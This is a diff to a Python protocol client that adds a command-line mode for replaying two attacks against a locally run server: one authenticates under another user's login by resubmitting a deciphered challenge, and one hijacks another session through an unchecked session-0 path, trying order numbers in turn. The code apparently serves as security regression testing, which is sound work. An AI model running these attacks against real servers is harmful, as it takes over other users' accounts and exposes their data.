@@ -19,6 +19,11 @@ As a program: posts one "FonctionParametres" to a server and prints the
 session number it got, or logs in with --identifiant and --mot-de-passe, e.g.
     python3 client_espaces.py --port 8080 --espace 1
     python3 client_espaces.py --port 8080 --espace 1 --identifiant DUPONT --mot-de-passe Secret
+or replays an attack a hostile client holding a login could make (exit 0
+when the program refuses it, 1 when it passes), e.g.
+    python3 client_espaces.py --port 8080 --espace 2 --attaque challenge-en-clair \
+        --identifiant seul --mot-de-passe Seul90 --victime martin
+    python3 client_espaces.py --port 8080 --espace 1 --attaque session-zero --session 2
 """
 import argparse
 import hashlib
@@ -157,7 +162,7 @@ class Reponse:
     """A framed answer: session, order number and body, in clear; or the
     error code of an error answer."""
 
-    def __init__(self, statut, brut, cle, en_clair=False):
+    def __init__(self, statut, brut, cle):
         self.statut = statut
         self.brut = brut
         self.session = None
@@ -177,8 +182,8 @@ class Reponse:
             self.erreur = int(erreurs[0].get("G")) if len(erreurs) == 1 else None
             return
         self.ordre = lire_numero_ordre(self.ordre_chiffre, cle)
-        # "Aucun" leaves the answers of an authenticated session in clear.
-        self.corps = corps_code if cle and en_clair else lire_forme_legere(corps_code, cle)
+        # Answers are always in the light form ("Aucun" is refused).
+        self.corps = lire_forme_legere(corps_code, cle)
 
 
 class ClientEspaces:
@@ -233,7 +238,7 @@ class ClientEspaces:
         if id_saisie is not None:
             champs["IDSaisie"] = id_saisie
         statut, brut = self.poster(chemin, champs)
-        reponse = Reponse(statut, brut, self.cle, cryptage == "Aucun")
+        reponse = Reponse(statut, brut, self.cle)
         if reponse.session:
             self.session = reponse.session
             self.ordre = reponse.ordre
@@ -329,6 +334,87 @@ def connexions_par_jeton(port, espace, numero, secret):
     seconde = ClientEspaces(port, espace=espace).connecter(nom, secret).find("Acces") is not None
     return premiere, seconde
 
+# --- attacks of a hostile client holding a login of its own, to replay by
+# hand against a running program; each answers whether the server let it
+# through and what it answered.
+
+def attaque_challenge_en_clair(port, espace, identifiant, mot_de_passe, victime, hote="127.0.0.1", source=None):
+    """Authentication with someone else's login: identifies with one's own
+    login and password and deciphers the session's challenge, identifies
+    again in the same session with the victim's login, then sends the
+    challenge in clear as the proof. A server that holds refuses it
+    ("Acces" G = 1, no "Cle"). Answers (passed, root of the answer)."""
+    client = ClientEspaces(port, hote, espace, source)
+    parametres = client.appeler("FonctionParametres",
+                                '<FonctionParametres><Espace G="%d"/></FonctionParametres>' % espace)
+    if parametres.corps is None or parametres.erreur is not None:
+        raise RuntimeError("FonctionParametres refusé : %r" % parametres.brut[:200])
+    client.identifier(identifiant)
+    defi = dechiffrer_challenge(client.challenge_chiffre, mot_de_passe)
+    client.identifier(victime)
+    reponse = client.appeler("Authentification",
+                             "<Authentification>%s</Authentification>" % valeur_texte("Challenge", defi))
+    if reponse.corps is None:
+        return False, None
+    racine = ET.fromstring(reponse.corps)
+    return racine.find("Acces") is None and racine.find("Cle") is not None, racine
+
+
+def attaque_session_zero(port, session, fonction, parametre, ordre_depuis=1, essais=1, espace=1,
+                         hote="127.0.0.1", source=None, chemin=None):
+    """Session hijack through session 0: posts to another browser's session
+    (the form's "session") through a secured path whose token names session
+    0, which the entry does not check, with the order number in clear and
+    the cipher mode "Aucun", so that the answer would come back in clear.
+    The victim's order number is unknown: the numbers ordre_depuis,
+    ordre_depuis + 14, ... are tried (a session accepts 14 numbers after
+    its last one), essais of them. A server that holds refuses every one.
+    chemin replaces the secured path (another token, or none). Answers
+    (passed, the error code of the last refusal, the body served in
+    clear)."""
+    client = ClientEspaces(port, hote, espace, source)
+    chemin = chemin or ClientEspaces.chemin_securise(0, chiffrer_numero_ordre(1, ""))
+    erreur = None
+    for essai in range(essais):
+        numero = str(ordre_depuis + 14 * essai)
+        champs = {"espace": str(espace), "session": str(session), "numeroordrecommunication": numero,
+                  "nomdefonction": fonction, "parametre": parametre, "cryptage": "Aucun"}
+        statut, brut = client.poster(chemin, champs)
+        tete, _, corps = brut.partition("&&")
+        # Served: framed with the victim's session, the body in clear.
+        if statut == 200 and tete.startswith("%d__" % session):
+            return True, None, corps
+        erreur = Reponse(statut, brut, "").erreur
+    return False, erreur, None
+
+
+def _rejouer_challenge_en_clair(options):
+    passe, racine = attaque_challenge_en_clair(options.port, options.espace, options.identifiant,
+                                               options.mot_de_passe or "", options.victime, options.hote)
+    if passe:
+        print("attaque passée : authentifié comme %s" % options.victime)
+        print(ET.tostring(racine, encoding="unicode")[:2000])
+        return 1
+    acces = racine.find("Acces") if racine is not None else None
+    print("attaque refusée%s" % ("" if acces is None else " (Acces G=%s)" % acces.get("G")))
+    return 0
+
+
+def _rejouer_session_zero(options):
+    passe, erreur, corps = attaque_session_zero(options.port, options.session, options.fonction, options.parametre,
+                                                options.ordre, options.essais, options.espace, options.hote)
+    if passe:
+        print("attaque passée : la session %d a répondu en clair" % options.session)
+        print(corps[:2000])
+        return 1
+    print("attaque refusée (erreur %s)" % erreur)
+    return 0
+
+
+# The attacks of --attaque, each replayed from the command line's options.
+ATTAQUES = {"challenge-en-clair": _rejouer_challenge_en_clair, "session-zero": _rejouer_session_zero}
+
+
 def main():
     arguments = argparse.ArgumentParser(description=__doc__.split("\n\n")[0])
     arguments.add_argument("--hote", default="127.0.0.1")
@@ -336,7 +422,18 @@ def main():
     arguments.add_argument("--espace", type=int, default=1)
     arguments.add_argument("--identifiant")
     arguments.add_argument("--mot-de-passe", dest="mot_de_passe")
+    arguments.add_argument("--attaque", choices=sorted(ATTAQUES),
+                           help="replays an attack; the program holds when it is refused (exit 0)")
+    arguments.add_argument("--victime", help="challenge-en-clair: the login to take")
+    arguments.add_argument("--session", type=int, help="session-zero: the session to take")
+    arguments.add_argument("--ordre", type=int, default=1, help="session-zero: the first order number tried")
+    arguments.add_argument("--essais", type=int, default=20, help="session-zero: the numbers tried")
+    arguments.add_argument("--fonction", default="PageEmploiDuTemps", help="session-zero: the function called")
+    arguments.add_argument("--parametre", default='<PageEmploiDuTemps><_Signature_><Onglet G="16"/></_Signature_>'
+                           '</PageEmploiDuTemps>', help="session-zero: the request, in clear (a teacher's timetable)")
     options = arguments.parse_args()
+    if options.attaque:
+        return ATTAQUES[options.attaque](options)
     client = ClientEspaces(options.port, options.hote, options.espace)
     if options.identifiant is not None:
         racine = client.connecter(options.identifiant, options.mot_de_passe or "")
